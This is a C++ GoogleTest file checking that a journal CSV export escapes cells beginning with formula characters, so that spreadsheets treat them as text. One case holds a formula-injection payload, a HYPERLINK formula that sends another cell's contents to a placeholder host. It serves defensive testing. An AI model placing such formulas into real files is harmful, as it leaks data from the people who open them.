#include "core/journal/journal_csv.h"

#include <ostream>
#include <string>

#include <gtest/gtest.h>

#include "support/case_name.h"

namespace vantrell::testing {
namespace {

// The export is opened in a spreadsheet: a text cell that starts like a formula must stay text.
struct CellCase {
    std::string what;
    std::string customer;
    std::string expectedCell;
};

void PrintTo(const CellCase& c, std::ostream* os) { *os << c.what; }

class CsvCell : public ::testing::TestWithParam<CellCase> {};

TEST_P(CsvCell, TextCellsNeverStartAFormula) {
    JournalRow r;
    r.id = 3;
    r.count = 2;
    r.at = r.lastAt = "2024-03-01 10:00:00";
    r.kind = "loginnew";
    r.customer = GetParam().customer;
    r.text = "text";
    const std::string csv = journalCsv({r});
    const std::string row = "3,2024-03-01 10:00:00,2024-03-01 10:00:00,2,loginnew,text,";
    const auto at = csv.find(row);
    ASSERT_NE(at, std::string::npos) << csv;
    EXPECT_EQ(csv.substr(at + row.size(), GetParam().expectedCell.size() + 1),
              GetParam().expectedCell + ",")
        << csv;
}

INSTANTIATE_TEST_SUITE_P(
    Export, CsvCell,
    ::testing::Values(
        CellCase{"equals sign", "=HYPERLINK(\"http://x/?\"&F3,\"a\")",
                 "\"'=HYPERLINK(\"\"http://x/?\"\"&F3,\"\"a\"\")\""},
        CellCase{"plus sign", "+1+2", "'+1+2"}, CellCase{"minus sign", "-2+3", "'-2+3"},
        CellCase{"at sign", "@SUM(A1)", "'@SUM(A1)"}, CellCase{"tab", "\t=1", "'\t=1"},
        CellCase{"carriage return", "\r=1", "\"'\r=1\""}, CellCase{"plain name", "张三", "张三"},
        CellCase{"sign inside the text", "张=三", "张=三"}, CellCase{"empty", "", ""}),
    NameByWhat{});

TEST(CsvNumbers, IdAndCountKeepTheirPlainMinus) {
    JournalRow r;
    r.id = -1;
    r.count = -5;
    const std::string csv = journalCsv({r});
    EXPECT_NE(csv.find("\r\n-1,,,-5,"), std::string::npos) << csv;
}

}  // namespace
}  // namespace vantrell::testing
